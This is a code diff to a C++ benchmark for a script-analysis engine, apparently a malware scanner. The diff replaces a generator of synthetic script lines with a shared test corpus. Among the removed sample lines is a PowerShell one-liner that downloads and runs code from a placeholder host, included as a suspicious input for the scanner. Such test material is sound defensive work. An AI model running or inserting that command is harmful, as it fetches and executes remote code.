@@ -9,8 +9,8 @@
 #include <cstdlib>
 #include <filesystem>
 #include <fstream>
-#include <random>
 
+#include "internal/engine/analyze_corpus_testing.h"
 #include "internal/engine/engine.h"
 
 namespace engine {
@@ -33,37 +33,15 @@ std::vector<corpusFile> filesUnder(const fs::path& dir) {
   return out;
 }
 
-// Script text of the kinds the engine reads most: shell, PowerShell,
-// JavaScript, Python and PHP, ordinary lines with a few suspicious ones.
-std::string scriptText(std::mt19937& rng, int lines) {
-  static const char* kLines[] = {
-      "for (let i = 0; i < items.length; i++) { total += items[i].price * 1.21; }\n",
-      "# Copy the configuration into place and restart the service\n",
-      "$result = Get-ChildItem -Path $env:TEMP -Filter *.log | Sort-Object Length\n",
-      "echo \"Building release $VERSION for $PLATFORM\" >> build.log\n",
-      "if [ -f /etc/os-release ]; then . /etc/os-release; fi\n",
-      "  return json.dumps({'status': 'ok', 'count': len(rows)})\n",
-      "curl -fsSL https://downloads.example.com/tool.tar.gz -o /tmp/tool.tar.gz\n",
-      "<?php echo htmlspecialchars($_GET['q'] ?? ''); ?>\n",
-      "IEX (New-Object Net.WebClient).DownloadString('http://a.example/x')\n",
-      "var data = 'U29tZSBvcmRpbmFyeSBiYXNlNjQgdGV4dCB0aGF0IGlzIGxvbmcgZW5vdWdoIHRvIGJlIGEgYmxvYg==';\n",
-  };
-  std::string text;
-  for (int i = 0; i < lines; ++i) text += kLines[rng() % std::size(kLines)];
-  return text;
-}
-
 // Writes the generated part of the corpus once, into a folder of its own.
 fs::path generatedCorpus() {
   static const fs::path dir = [] {
     fs::path d = fs::temp_directory_path() / "vantor-analyze-bench";
     fs::remove_all(d);
     fs::create_directories(d / "scripts");
-    std::mt19937 rng(1);
-    const char* extensions[] = {".sh", ".ps1", ".js", ".py", ".php"};
-    for (int i = 0; i < 200; ++i) {
-      std::ofstream f(d / "scripts" / ("s" + std::to_string(i) + extensions[i % 5]), std::ios::binary);
-      f << scriptText(rng, 20 + static_cast<int>(rng() % 2000));
+    for (const testing::namedScript& s : testing::benchScripts()) {
+      std::ofstream f(d / "scripts" / s.name, std::ios::binary);
+      f << s.text;
     }
     fs::create_directories(d / "archives");
     const std::string q = "'" + d.string() + "'";
